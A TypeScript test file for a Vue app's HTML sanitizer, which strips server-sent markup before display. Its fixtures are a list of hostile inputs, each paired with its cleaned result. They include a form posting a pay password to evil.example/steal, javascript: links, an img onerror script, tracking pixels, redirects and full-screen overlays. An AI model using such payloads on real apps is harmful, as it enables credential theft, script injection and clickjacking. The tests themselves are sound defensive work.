import { JSDOM } from 'jsdom'
import type { WindowLike } from 'dompurify'
import { describe, expect, it } from 'vitest'
import type { DirectiveBinding, ObjectDirective } from 'vue'
import { createDirectives, SERVER_MARKUP_CLASS } from './directives'
import type { NavigationPort } from './navigationPort'
import { createSanitizer, pictureSource } from './sanitizer'

const MAIN = 'http://main.example:8101'
const BUS = 'http://bus.example:8102'
const window = new JSDOM('<body></body>').window
// The operate server is not set in this deployment: an empty address holds no pictures.
const sanitize = createSanitizer(window as unknown as WindowLike, { pictureServers: () => [MAIN, BUS, ''] })
const PICTURE = `${MAIN}/rest/upload/mime?path=a.png`

/**
 * Hostile markup as the operator's servers could send it in an information item, a notice or
 * a common problem (every surface shows it through the same step), and what is left of it.
 */
const PAYLOADS: [string, string, string][] = [
  // Moving the app away
  [
    'a form that posts a pay password',
    '<form action="https://evil.example/steal"><input name="payPassword" value="123456"><button>确定</button></form>',
    '确定',
  ],
  ['a button with its own form address', '<button formaction="https://evil.example/">提交</button>', '提交'],
  ['a link in capitals', '<a HREF="https://news.example/a">A</a>', '<a ks-browse-to="https://news.example/a">A</a>'],
  [
    'a link after a line break',
    '<a\nhref="http://news.example/b">B</a>',
    '<a ks-browse-to="http://news.example/b">B</a>',
  ],
  [
    'a link opening a new window',
    '<a href="https://news.example/c" target="_blank" ping="https://t.example/">C</a>',
    '<a ks-browse-to="https://news.example/c">C</a>',
  ],
  ['a link to a screen of the app', '<a href="#/wallet-withdraw">退款</a>', '<a>退款</a>'],
  ['a link to a screen of the app, in capitals', '<a HREF="#/wallet-withdraw">退款</a>', '<a>退款</a>'],
  ['an app link', '<a href="app://set-pay-pwd">设置</a>', '<a>设置</a>'],
  ['a script link', '<a href="javascript:alert(1)">看看</a>', '<a>看看</a>'],
  ['a script link in ks-browse-to', '<span ks-browse-to="javascript:alert(1)">k</span>', '<span>k</span>'],
  ['another scheme', '<a href="tel:10086">电话</a>', '<a>电话</a>'],
  ['a relative link', '<a href="news-demo/">新闻</a>', '<a>新闻</a>'],
  ['a link without a scheme', '<a href="//evil.example/x">x</a>', '<a>x</a>'],
  [
    'a web address the server already wrote as ks-browse-to',
    '<span ks-browse-to=" https://news.example/k ">详情</span>',
    '<span ks-browse-to="https://news.example/k">详情</span>',
  ],
  ['a label acting on an app control', '<label for="pay-password">l</label>', '<label>l</label>'],
  ['a base address for the page', '<base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
  [
    'a refresh to another page',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>x</p>',
    '<p>x</p>',
  ],
  // Covering the app
  [
    'a full-screen link over the header',
    '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:9999;display:block;color:red">盖住</a>',
    '<a style="inset: 0; display: block; color: red;" ks-browse-to="https://evil.example/">盖住</a>',
  ],
  [
    'a fixed full-screen block',
    '<div style="position: FIXED; top:0; width:100%; height:100%; background:#fff">x</div>',
    '<div style="top: 0px; width: 100%; height: 100%; background: rgb(255, 255, 255);">x</div>',
  ],
  ['a sticky block', '<p style="position:sticky;top:0">s</p>', '<p style="top: 0px;">s</p>'],
  [
    'an absolute block (held by its container)',
    '<p style="position:absolute;top:-80px">a</p>',
    '<p style="position: absolute; top: -80px;">a</p>',
  ],
  ['a style element hiding the header', '<style>.ks-header{display:none}</style><p>正文</p>', '<p>正文</p>'],
  // Loading from outside
  ['an outside stylesheet', '<style>@import url(https://evil.example/x.css);</style><p>正文</p>', '<p>正文</p>'],
  ['a linked stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>', '<p>x</p>'],
  ['a tracking picture', '<img src="https://tracker.example/p.gif">', '<img>'],
  ['a tracking picture in capitals', '<img SRC="https://tracker.example/q.gif">', '<img>'],
  ['a picture of the main server outside the store', `<img src="${MAIN}/other/x.png">`, '<img>'],
  ['a relative picture of the store', '<img src="/rest/upload/mime?path=a.png">', `<img src="${PICTURE}">`],
  [
    'a store picture with an outside second size',
    '<img src="/rest/upload/mime?path=a.png" srcset="https://tracker.example/2x.png 2x">',
    `<img src="${PICTURE}">`,
  ],
  [
    'a picture of another server of the deployment',
    `<img src="${BUS}/rest/upload/mime?path=b">`,
    `<img src="${BUS}/rest/upload/mime?path=b">`,
  ],
  [
    'an inline picture',
    '<img src="data:image/png;base64,iVBORw0KGgo=">',
    '<img src="data:image/png;base64,iVBORw0KGgo=">',
  ],
  ['a script on a broken picture', '<img src=x onerror=alert(1)>', '<img>'],
  [
    'a background picture in a style',
    '<div style="background:url(https://tracker.example/b.png);color:blue">bg</div>',
    '<div style="color: blue;">bg</div>',
  ],
  [
    'a table background',
    '<table background="https://tracker.example/t.png"><tr><td>t</td></tr></table>',
    '<table><tbody><tr><td>t</td></tr></tbody></table>',
  ],
  ['an SVG picture', '<svg><image href="https://tracker.example/s.png"/></svg><p>x</p>', '<p>x</p>'],
  [
    'media, frames and plug-ins',
    '<video src="https://t.example/v.mp4" poster="https://t.example/p.png"></video><audio src="https://t.example/a.mp3"></audio>' +
      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
    '',
  ],
  ['a picture button', '<input type="image" src="https://tracker.example/i.png">', ''],
  ['a script', '<p>公告<script>alert(1)</script></p>', '<p>公告</p>'],
]

function parsed(html: string): HTMLElement {
  const box = window.document.createElement('div')
  box.innerHTML = html
  return box
}

describe('server markup', () => {
  it.each(PAYLOADS)('%s: %s', (_case, html, left) => {
    expect(sanitize(html)).toBe(left)
  })

  it('leaves nothing in any payload that could move, cover or load', () => {
    const box = parsed(PAYLOADS.map(([, html]) => sanitize(html)).join(''))
    expect(
      box.querySelectorAll('form, input, button, select, textarea, style, link, meta, base, iframe, svg').length,
    ).toBe(0)
    expect(box.querySelectorAll('[href], [target], [srcset], [background], [for], [action], [formaction]').length).toBe(
      0,
    )
    for (const link of box.querySelectorAll('[ks-browse-to]'))
      expect(link.getAttribute('ks-browse-to')).toMatch(/^https?:\/\/[^/]/)
    for (const picture of box.querySelectorAll('[src]'))
      expect(picture.getAttribute('src')).toMatch(
        /^(http:\/\/(main|bus)\.example:810[12]\/rest\/upload\/mime\?|data:image\/)/,
      )
    for (const styled of box.querySelectorAll<HTMLElement>('[style]')) {
      expect(styled.style.position).not.toMatch(/fixed|sticky/)
      expect(styled.style.zIndex).toBe('')
      expect(styled.getAttribute('style')).not.toMatch(/url\(/)
    }
  })

  it('reads the server addresses at each cleaning: a changed main server holds the relative pictures', () => {
    let servers = [MAIN]
    const clean = createSanitizer(window as unknown as WindowLike, { pictureServers: () => servers })
    expect(clean('<img src="/rest/upload/mime?path=x">')).toBe(`<img src="${MAIN}/rest/upload/mime?path=x">`)
    servers = ['https://other.example/api']
    expect(clean('<img src="/rest/upload/mime?path=x">')).toBe('<img>')
    expect(clean('<img src="https://other.example/api/rest/upload/mime?path=x">')).toBe(
      '<img src="https://other.example/api/rest/upload/mime?path=x">',
    )
  })

  it.each([
    [
      'a store picture of a server with a path',
      'https://s.example/api/rest/upload/mime?path=1',
      ['https://s.example/api'],
      true,
    ],
    [
      'the store path under another path',
      'https://s.example/x/rest/upload/mime?path=1',
      ['https://s.example/api'],
      false,
    ],
    ['a longer path', `${MAIN}/rest/upload/mime/../../x`, [MAIN], false],
    ['the store on another port', 'http://main.example:9999/rest/upload/mime?path=1', [MAIN], false],
    ['no servers', '/rest/upload/mime?path=1', [], false],
  ])('a picture source: %s', (_case, src, servers, held) => {
    expect(pictureSource(src, servers) !== undefined).toBe(held)
  })
})

describe('the element that shows server markup', () => {
  const hook = <V>(
    directive: ObjectDirective<HTMLElement, V>,
    name: 'mounted' | 'unmounted',
    el: HTMLElement,
    value?: V,
  ) =>
    (directive[name] as unknown as (el: HTMLElement, binding: DirectiveBinding<V>) => void)(el, {
      value,
    } as DirectiveBinding<V>)

  function shown(html: string) {
    const opened: string[] = []
    const navigation = { openWebViewWithUrl: (url: string) => void opened.push(url) } as unknown as NavigationPort
    const { ksCompile } = createDirectives({ navigation, sanitize })
    const el = window.document.createElement('article')
    window.document.body.appendChild(el)
    hook(ksCompile, 'mounted', el, html)
    const tap = (target: Element) => {
      const event = new window.MouseEvent('click', { bubbles: true, cancelable: true })
      target.dispatchEvent(event)
      return event.defaultPrevented
    }
    return { el, opened, tap }
  }

  it('holds its content in its own box, opens web links in the outside-page view and leaves the others inert', async () => {
    const { el, opened, tap } = shown(
      '<p><a HREF="https://news.example/1"><b>第一条</b></a> <a href="#/wallet-withdraw">退款</a> <a href="app://bike">骑车</a></p>',
    )
    await Promise.resolve()
    expect(el.classList.contains(SERVER_MARKUP_CLASS)).toBe(true)
    const [web, screen, app] = el.querySelectorAll('a')
    expect(tap(el.querySelector('b')!)).toBe(true)
    tap(screen)
    tap(app)
    expect(opened).toEqual(['https://news.example/1'])
    expect(web.getAttribute('href')).toBeNull()
  })
})
